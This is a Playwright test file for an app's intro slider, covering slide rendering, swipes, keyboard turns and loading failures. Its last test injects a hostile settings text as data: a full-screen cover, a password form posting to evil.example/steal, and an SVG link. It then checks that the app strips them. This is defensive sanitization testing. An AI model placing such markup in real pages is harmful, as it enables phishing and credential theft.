import type { Page } from '@playwright/test';
import { expect, openApp, openMenu, test } from './fixtures';

const slides = (page: Page) => page.locator('app-slider .slide');
const dots = (page: Page) => page.locator('app-slider .dots .dot');

/** The number of the slide in sight (1, 2 or 3, as the settings count them). */
const shownSlide = (page: Page) =>
  page.locator('app-slider .slide.active').getAttribute('data-slide');

/** Drags the slides a good part of the screen width with the mouse: "on" to the next slide, "back" to the one before. */
async function swipe(page: Page, direction: 'on' | 'back'): Promise<void> {
  // boundingBox gives null for an element that is not visible, so the slides must be drawn before
  // a swipe.
  const box = (await page.locator('app-slider .slides').boundingBox())!;
  const y = box.y + box.height / 3;
  // Shares of the width where the drag starts and ends: with slides 400 px wide, "on" runs left
  // from 320 to 80 px and "back" runs from 80 to 320.
  const [from, to] = direction === 'on' ? [0.8, 0.2] : [0.2, 0.8];
  await page.mouse.move(box.x + box.width * from, y);
  await page.mouse.down();
  // The steps split the drag into eight mouse moves; without them the page would get one single
  // jump to the end point.
  await page.mouse.move(box.x + box.width * to, y, { steps: 8 });
  await page.mouse.up();
}

/**
 * Reads the numbers in page order once, without waiting. Callers first wait for the expected count
 * or slide, or they could read the list of an earlier state.
 */
const slideNumbers = (page: Page) =>
  slides(page).evaluateAll((all) => all.map((slide) => slide.getAttribute('data-slide')));

/** The slide is in sight, and its page dot is the active one. */
async function expectShown(page: Page, slide: number): Promise<void> {
  // Polled because a turn takes time to finish. The attribute is text, hence the String().
  await expect.poll(() => shownSlide(page)).toBe(String(slide));
  // The dots are found by position, not by slide number: with slides 1 and 3 left, slide 3 has
  // index 1 and so the second dot must be active.
  const position = (await slideNumbers(page)).indexOf(String(slide));
  await expect(dots(page).nth(position)).toHaveClass(/\bactive\b/);
}

test.describe('intro slider', () => {
  test('shows the slides of the settings: logo, picture and text, with one page dot each', async ({
    page,
    sandbox,
  }) => {
    // The expected values are read from the sandbox, so the test compares the screen with what the
    // app was served.
    const settings = await sandbox.currentSettings();
    await openApp(page);

    // Three slides also stand before the settings arrive, so this count does not show that they
    // are in. The image checks below do, as they wait for the sources.
    await expect(slides(page)).toHaveCount(3);
    await expect(dots(page)).toHaveCount(3);
    for (const number of [1, 2, 3]) {
      const slide = page.locator(`app-slider .slide[data-slide="${number}"]`);
      await expect(slide.locator('img.logo')).toHaveAttribute(
        'src',
        settings.client_logo.file_original,
      );
      // The setting's name is built from the slide number, so a picture drawn on the wrong slide
      // fails here.
      await expect(slide.locator('img.picture')).toHaveAttribute(
        'src',
        (settings[`slider_image_${number}`] as { file_original: string }).file_original,
      );
      // The text is markup: its heading is drawn as a heading, not as tags.
      const heading = /<h2>(.*?)<\/h2>/.exec(settings[`text_slider_${number}`] as string)![1];
      // Compares the captured source with the drawn text, which works as long as the heading holds
      // no further tags or entities.
      await expect(slide.locator('.text h2')).toHaveText(heading);
      await expect(slide.locator('.text')).not.toContainText('<h2>');
    }
    await expectShown(page, 1);
  });

  // Each entry makes a test of its own. The second leaves a single slide that keeps its number 2
  // although it stands first.
  for (const { empty, shown } of [
    { empty: ['text_slider_2'], shown: ['1', '3'] },
    { empty: ['text_slider_1', 'text_slider_3'], shown: ['2'] },
  ]) {
    test(`settings with an empty ${empty.join(' and ')} leave ${empty.length === 1 ? 'that slide' : 'those slides'} out`, async ({
      page,
      sandbox,
    }) => {
      await sandbox.settings(Object.fromEntries(empty.map((member) => [member, ''])));
      await openApp(page);

      // Must come before the numbers are read: it waits until the three slides of the start have
      // dropped to the expected count.
      await expect(slides(page)).toHaveCount(shown.length);
      expect(await slideNumbers(page)).toEqual(shown);
      await expect(dots(page)).toHaveCount(shown.length);
    });
  }

  test('swipes between the first and the last slide and never beyond them', async ({ page }) => {
    await openApp(page);
    await expect(slides(page)).toHaveCount(3);
    await expectShown(page, 1);

    // Back from the first slide does nothing: one swipe on then shows the second.
    await swipe(page, 'back');
    await expectShown(page, 1);
    await swipe(page, 'on');
    await expectShown(page, 2);
    await swipe(page, 'on');
    await expectShown(page, 3);

    // On from the last slide does nothing: one swipe back then shows the second.
    await swipe(page, 'on');
    await expectShown(page, 3);
    await swipe(page, 'back');
    await expectShown(page, 2);
  });

  test('with two slides, swiping on from the first reaches the last and stops there', async ({
    page,
    sandbox,
  }) => {
    await sandbox.settings({ text_slider_2: '' });
    await openApp(page);
    // Two slides are the sign that the settings are in. Among the three slides of the start, a
    // swipe on would lead to slide 2 instead of 3.
    await expect(slides(page)).toHaveCount(2);

    await swipe(page, 'on');
    await expectShown(page, 3);
    await swipe(page, 'on');
    await expectShown(page, 3);
    await swipe(page, 'back');
    await expectShown(page, 1);
  });
});

test.describe('intro slider under a finger', () => {
  test.use({ hasTouch: true, isMobile: true });

  /** A finger's swipe across the middle of the slides, away from the edge that opens the menu. */
  async function fingerSwipe(page: Page, direction: 'on' | 'back'): Promise<void> {
    // A swipe that starts while the row still glides to its last slide is a different gesture.
    await page.locator('app-slider .slides').evaluate(
      (row) =>
        new Promise<void>((resolve) => {
          let last = -1;
          let still = 0;
          const check = () => {
            const atSlide = Math.abs(row.scrollLeft - Math.round(row.scrollLeft / row.clientWidth) * row.clientWidth) < 1;
            still = atSlide && row.scrollLeft === last ? still + 1 : 0;
            last = row.scrollLeft;
            if (still >= 3) resolve();
            else requestAnimationFrame(check);
          };
          requestAnimationFrame(check);
        }),
    );
    const box = (await page.locator('app-slider .slides').boundingBox())!;
    const y = box.y + box.height / 3;
    const [from, step] =
      direction === 'on'
        ? [box.x + box.width * 0.8, -box.width / 16]
        : [box.x + box.width * 0.2, box.width / 16];
    const cdp = await page.context().newCDPSession(page);
    await cdp.send('Input.dispatchTouchEvent', {
      type: 'touchStart',
      touchPoints: [{ x: from, y }],
    });
    for (let move = 1; move <= 10; move++) {
      await cdp.send('Input.dispatchTouchEvent', {
        type: 'touchMove',
        touchPoints: [{ x: from + move * step, y }],
      });
      await page.waitForTimeout(16);
    }
    await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] });
    await cdp.detach();
  }

  test('moves one slide a swipe, never before the first nor past the last, and the dots follow', async ({
    page,
  }) => {
    await openApp(page, 'device=ios');
    await expect(slides(page)).toHaveCount(3);

    await fingerSwipe(page, 'back');
    await expectShown(page, 1);
    await fingerSwipe(page, 'on');
    await expectShown(page, 2);
    await fingerSwipe(page, 'on');
    await expectShown(page, 3);
    await fingerSwipe(page, 'on');
    await expectShown(page, 3);

    // A tap on a page dot shows its slide.
    await dots(page).first().tap();
    await expectShown(page, 1);
  });

  test('turns with the arrow keys, within the same limits', async ({ page }) => {
    await openApp(page);
    await expect(slides(page)).toHaveCount(3);
    await page.locator('app-slider .slides').focus();
    await page.keyboard.press('ArrowLeft');
    await expectShown(page, 1);
    for (const slide of [2, 3, 3]) {
      await page.keyboard.press('ArrowRight');
      await expectShown(page, slide);
    }
    await page.keyboard.press('ArrowLeft');
    await expectShown(page, 2);
  });
});

test.describe('intro slider before the settings', () => {
  test('stands with three empty slides until the settings arrive, then draws theirs', async ({
    page,
    sandbox,
  }) => {
    await sandbox.settings({ text_slider_2: '' });
    // Holds the answer back for 1.5 s. The checks of the empty slides have to pass within that
    // time, since the count drops to two afterwards.
    await sandbox.fault({ method: 'GET', path: '/clients/%s/apps/%s', delayMs: 1500 });
    await openApp(page);

    await expect(slides(page)).toHaveCount(3);
    await expect(dots(page)).toHaveCount(3);
    await expect(page.locator('app-slider img')).toHaveCount(0);

    // The same locator as above, now waiting for the change from three slides to two.
    await expect(slides(page)).toHaveCount(2);
    expect(await slideNumbers(page)).toEqual(['1', '3']);
    await expect(dots(page)).toHaveCount(2);
    // Visible here means drawn with a size, not lying in the viewport, so the picture of slide 3
    // counts while slide 1 is in sight.
    await expect(page.locator('app-slider .slide[data-slide="3"] img.picture')).toBeVisible();
    await swipe(page, 'on');
    await expectShown(page, 3);
    await swipe(page, 'on');
    await expectShown(page, 3);
  });

  test('keeps three empty slides, and the menu only its greeting, when the settings cannot be loaded', async ({
    page,
    sandbox,
  }) => {
    await sandbox.fault({ method: 'GET', path: '/clients/%s/apps/%s', status: 503 });
    // Starts listening before the app opens, as an answer that came earlier would be missed. It is
    // awaited only after openApp.
    const failed = page.waitForResponse((response) =>
      response.url().includes('/api/clients/128/apps/106'),
    );
    await openApp(page);
    expect((await failed).status()).toBe(503);

    // Three slides also stand while the settings are still loading, so these checks mean something
    // only after the 503 has been seen.
    await expect(slides(page)).toHaveCount(3);
    await expect(page.locator('app-slider img')).toHaveCount(0);
    await expect(page.locator('app-slider .slide .text').first()).toBeEmpty();
    await openMenu(page);
    // Shows that the menu is drawn; the counts of zero below would also pass on a menu that is not
    // there yet.
    await expect(page.locator('ion-menu .greeting')).toHaveText('Hallo lieber Neukunde');
    await expect(page.locator('ion-menu .menu-entries ion-item')).toHaveCount(0);
    await expect(
      page.locator('ion-menu .menu-link, ion-menu img, ion-menu .menu-footer button'),
    ).toHaveCount(0);
  });
});

test('a settings text cannot cover, hide or leave the app, nor ask for input', async ({
  page,
  sandbox,
}) => {
  // Mixes a style rule, a div over the full screen, a form with a password field and a link inside
  // an SVG with one plain paragraph, which has to survive.
  await sandbox.settings({
    text_slider_1:
      '<style>ion-button{display:none}</style><div style="position:fixed;inset:0;z-index:99999;background:#fff" class="cover">Gewonnen!</div>' +
      '<form action="https://evil.example/steal"><input type="password" placeholder="Passwort"></form>' +
      '<svg><a xlink:href="https://evil.example"><text y="20">tippen</text></a></svg><p>Willkommen</p>',
  });
  await openApp(page);
  const text = page.locator('app-slider .slide[data-slide="1"] .text');
  // Waits for the paragraph first, because the count of zero below would pass on a slide that is
  // still empty.
  await expect(text).toContainText('Willkommen');
  // Looks only at elements inside the text, so the class of the text element itself does not
  // count.
  await expect(text.locator('style, form, input, svg, [style], [class]')).toHaveCount(0);
  // The style rule in the text aims at ion-button, so a visible button shows that it did not reach
  // the page.
  await expect(page.locator('app-slider ion-footer ion-button').first()).toBeVisible();
  expect(page.url()).not.toContain('evil.example');
});
